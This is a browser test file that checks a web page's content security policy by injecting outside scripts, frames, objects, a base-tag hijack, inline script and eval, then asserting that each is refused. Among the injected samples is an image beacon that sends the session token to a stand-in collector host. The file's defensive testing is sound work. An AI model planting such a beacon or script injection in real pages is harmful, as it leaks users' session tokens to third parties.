// The page under its content security policy, served as the shell serves it: what comes from outside or is
// written into the page as script is refused, while the page's own files (scripts, styles, fonts, the code
// editor and its worker) and its calls to the local service work through the first steps.
import fs from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { markupPolicy } from '../../shared/contentPolicy';
import { waitMs } from '../waits';
import { testPageBuild } from './build';
import { pageHarness, policyRefusals, type TPageRun } from './harness';
import {
  address,
  allFinished,
  chooseOrganization,
  footer,
  openWizard,
  states,
  typeAddresses,
  typeCredentials,
} from './organizationToChecksDriver';

const h = pageHarness();

type TViolation = { directive: string; blocked: string };

/** Listens for the policy's refusals in the page. */
async function watchRefusals(run: TPageRun): Promise<() => Promise<TViolation[]>> {
  await run.page.evaluate(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __refusals: typeof seen }).__refusals = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
  return () => run.page.evaluate(() => (window as unknown as { __refusals: TViolation[] }).__refusals);
}

describe('the page under its content security policy', () => {
  it('carries the policy in its own markup, with the service port left to the header', async () => {
    const html = fs.readFileSync(path.join(await testPageBuild(), 'index.html'), 'utf8');
    const policy = markupPolicy(html);
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain('connect-src');
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
  });

  it('refuses outside scripts, images, frames and connections, inline script and eval', async () => {
    const run = await openWizard(h);
    run.expectPolicyRefusals = true;
    const refusals = await watchRefusals(run);
    // An element's refusal is waited for in the page on the project's limit.
    const given = { loopback: `${h.cloud.baseUrl.replace(/\/api\/v1\/?$/, '')}/`, limit: waitMs() };
    const outcome = await run.page.evaluate(async ({ loopback, limit }) => {
      const w = window as unknown as Record<string, unknown>;
      const add = (tag: string, attributes: Record<string, string>, text = '') => {
        const element = document.createElement(tag);
        for (const [name, value] of Object.entries(attributes)) element.setAttribute(name, value);
        element.textContent = text;
        document.body.appendChild(element);
        return element;
      };
      const failed = (element: HTMLElement) =>
        new Promise<string>((resolve) => {
          element.addEventListener('error', () => resolve('refused'));
          element.addEventListener('load', () => resolve('loaded'));
          setTimeout(() => resolve('no answer'), limit);
        });
      const script = failed(add('script', { src: 'https://scripts.outside.test/steal.js' }));
      const image = failed(
        add('img', { src: `https://collector.outside.test/p.gif?k=${sessionStorage.getItem('token')}` }),
      );
      add('script', {}, 'window.__inlineRan = true;');
      const tryCode = (run: () => unknown) => {
        try {
          run();
          return 'ran';
        } catch (err) {
          return (err as Error).name;
        }
      };
      const fetched = (url: string) =>
        fetch(url, { mode: 'no-cors' }).then(
          () => 'answered',
          () => 'refused',
        );
      add('iframe', { src: 'https://frames.outside.test/' });
      add('object', { data: 'https://objects.outside.test/x.swf' });
      add('base', { href: 'https://base.outside.test/' });
      return {
        script: await script,
        image: await image,
        inline: w.__inlineRan === true ? 'ran' : 'refused',
        newFunction: tryCode(() => new Function('return 1')()),
        eval: tryCode(() => (0, eval)('1')),
        outsideFetch: await fetched('https://api.outside.test/'),
        otherLoopbackPort: await fetched(loopback),
        base: document.baseURI.startsWith('https://base.outside.test') ? 'taken' : 'refused',
      };
    }, given);

    expect(outcome).toEqual({
      script: 'refused',
      image: 'refused',
      inline: 'refused',
      newFunction: 'EvalError',
      eval: 'EvalError',
      outsideFetch: 'refused',
      otherLoopbackPort: 'refused',
      base: 'refused',
    });
    // The browser reports some refusals after the element is in (an object's load starts later): wait for each.
    for (const directive of [
      'script-src-elem',
      'img-src',
      'connect-src',
      'frame-src',
      'object-src',
      'base-uri',
    ])
      await expect.poll(async () => (await refusals()).map((r) => r.directive)).toContain(directive);
    // Refused in the page: not one of them reached the network layer (the harness fails the test otherwise).
    expect(run.violations).toEqual([]);
  });

  it(
    'lets the first steps run on its own files, editor and worker included',
    { timeout: 60_000 },
    async () => {
      const switches = await h.switches(2);
      const run = await openWizard(h);
      await chooseOrganization(run);
      await typeAddresses(run.page, switches.map(address));
      await run.page.waitForFunction(
        () => document.querySelectorAll('.address-editor .view-line').length >= 2,
      );
      // The editor's worker, a file of the page's own, starts when a language feature needs it.
      const editorWorker = fs
        .readdirSync(path.join(await testPageBuild(), 'assets'))
        .find((name) => /^editor\.worker-.*\.js$/.test(name));
      const started = run.page.waitForEvent('worker');
      await run.page.evaluate((file) => new Worker(`./assets/${file}`, { type: 'module' }), editorWorker);
      expect(new URL((await started).url()).origin).toBe('https://rse');
      await typeCredentials(run.page);
      await footer(run.page).primary.click();
      await run.page.getByRole('button', { name: 'Start SSH authentication' }).click();
      await allFinished(run.page);
      expect(Object.values(await states(run.page))).toEqual(['SUCCESS', 'SUCCESS']);
      const fonts = await run.page.evaluate(async () => {
        await document.fonts.ready;
        return [...document.fonts].filter((face) => face.status === 'loaded').map((face) => face.family);
      });
      expect(fonts.join(' ')).toMatch(/Inter/);
      expect(policyRefusals(run)).toEqual([]);
    },
  );
});
